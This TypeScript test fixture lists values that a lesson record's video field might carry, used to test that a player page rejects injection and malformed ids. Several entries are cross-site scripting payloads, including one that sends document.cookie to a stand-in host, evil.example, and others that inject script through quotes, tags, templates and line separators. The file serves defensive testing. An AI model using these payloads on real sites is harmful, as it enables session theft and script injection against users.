// Texts a lesson record could carry in "video" that would break out of the player page's
// script, its HTML or a URL, or that are simply no id.
export const HOSTILE_VIDEO_TEXTS: [string, string][] = [
  ['a quote that ends the string', "x'});fetch('https://evil.example/?c='+document.cookie);({a:'"],
  ['the end of the script', '</script><script>fetch("https://evil.example")</script>'],
  ['a double quote', 'x" onload="alert(1)'],
  ['a template', '${alert(1)}'],
  ['a line break', 'M7lc1UVf-VE\nalert(1)'],
  ['a line separator', 'M7lc1UVf-VE\u2028alert(1)'],
  ['a backslash escape', 'x\\u0027'],
  ['a link', 'https://youtu.be/M7lc1UVf-VE'],
  ['a query', 'M7lc1UVf-VE?autoplay=0&mute=1'],
  ['a space', 'M7lc1UVf VE'],
  ['non-Latin letters', 'ویدیۆ'],
  ['a fullwidth letter', 'Ｍ7lc1UVf-VE'],
  ['the empty text', ''],
];
